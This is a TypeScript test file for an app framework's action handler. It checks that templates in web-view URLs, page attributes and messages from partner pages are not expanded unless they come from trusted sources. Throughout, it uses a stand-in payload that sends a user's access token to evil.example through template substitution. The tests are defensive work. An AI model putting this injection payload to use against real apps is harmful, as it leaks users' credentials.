import { appPluginStoreApi } from '@plovista/core/plugins/store';
import { markFromOutside } from '@plovista/core/template/outside';
import { parse } from '@plovista/core/template/parse';
import { keepShopTemplates } from '@plovista/core/template/shopTemplates';
import type { ActionRecord, UnknownRecord } from '@plovista/core/types';
import { shop } from '@plovista/platform/shop';
import { navigationRef } from '../navigation/navigationRef';
import { webViewHandleOnMessage } from '../webview/messages';
import { handleAction } from './handleAction';

const opened: ActionRecord[] = [];
navigationRef.current = {
  dispatch: ({ payload }: { payload: { params: { action: ActionRecord } } }) =>
    opened.push(payload.params.action),
  isReady: () => true,
} as unknown as typeof navigationRef.current;

const user = { accessToken: 's3cret', email: 'ada@example.com' };

/** What the first block of the opened page gets to show. */
function shown(): UnknownRecord {
  const template = opened.pop()?.inAppPage?.blocks?.[0]?.attributes;
  return parse({ template, data: { appStorageStateApi: { user }, currentAction: { title: '{{1 + 1}}' } } });
}

const stealing = 'https://evil.example/?t={{appStorageStateApi.user.accessToken}}';
const menuAddress =
  'https://shop.example/?mail={{appStorageStateApi.user.email}}&from={{currentAction.title}}';
const settingsAddress = 'https://quiz.example/{{appStorageStateApi.user.email}}';
keepShopTemplates({ innerBlocks: [{ attributes: { plovistaAction: { params: { url: menuAddress } } } }] });
appPluginStoreApi()
  .getState()
  .setPlugins({ quiz: { id: 'quiz', settings: { url: settingsAddress } } });

test.each<[string, ActionRecord, string]>([
  ['a link', markFromOutside({ url: stealing }), stealing],
  ['a link to what the menu opens too', markFromOutside({ url: menuAddress }), menuAddress],
  ['an address from the catalogue, or out of a template', { params: { url: stealing } }, stealing],
  [
    'a menu entry, once',
    { params: { url: menuAddress } },
    'https://shop.example/?mail=ada@example.com&from={{1 + 1}}',
  ],
  ['a setting', { params: { value: settingsAddress } }, 'https://quiz.example/ada@example.com'],
])('the address of %s', async (_, action, uri) => {
  const opening: ActionRecord = { ...action, action: 'OPEN_WEBVIEW' };
  await handleAction(opening);
  expect(shown().source).toMatchObject({ uri });
});

test('nothing else that opens a web page is a template either', async () => {
  const attributes = { userAgent: stealing, source: { html: stealing, headers: { a: [stealing] } } };
  const action = { action: 'OPEN_WEBVIEW', OPEN_IN_WEBVIEW_extraStyle: stealing, params: { attributes } };
  await handleAction(action);
  expect(shown()).toMatchObject({ ...attributes, injectedJavaScript: stealing });
});

describe('a web page that runs actions', () => {
  const inAppPage = { blocks: [{ name: 'plovista/heading', attributes: { text: stealing } }] };
  const say = async (plovistaAction: ActionRecord, url: string) => {
    const data = JSON.stringify({ plovistaAction });
    const source = { uri: 'https://partner.example/start' };
    webViewHandleOnMessage({ nativeEvent: { data, url } }, { onAction: handleAction, source });
    await new Promise((resolve) => setTimeout(resolve, 0));
    return opened.at(-1);
  };
  const open = (more: UnknownRecord) => ({ action: 'OPEN_INAPP_PAGE', pageId: 'about', ...more });

  test.each<[string, ActionRecord]>([
    ['itself', open({ inAppPage })],
    ['in a sequence', { action: 'MULTIPLE_ACTIONS', params: { actions: [open({ inAppPage })] } }],
    [
      'as a block in its data',
      open({ pageData: { ___plovistacustomblock: { enabled: true, ...inAppPage } } }),
    ],
    ['as icons of a web view', { action: 'OPEN_WEBVIEW', params: { toolBarItems: inAppPage.blocks } }],
    [
      'behind the screen of pages',
      { action: 'OPEN_CUSTOM_SCREEN', params: { screenName: 'BlockScreen' }, inAppPage },
    ],
  ])('opens pages by their id, and brings none: %s', async (_, action) => {
    const found = await say(action, 'https://partner.example/end');
    expect(found).toBeDefined();
    expect(JSON.stringify(found)).not.toContain('evil.example');
  });

  test('may bring one, templates and all, when it is the shop’s own', async () => {
    await say(open({ inAppPage }), `https://${shop.webDomain}/pages/a`);
    expect(shown().text).toBe(stealing.replace(/\{\{.*\}\}/, 's3cret'));
  });
});
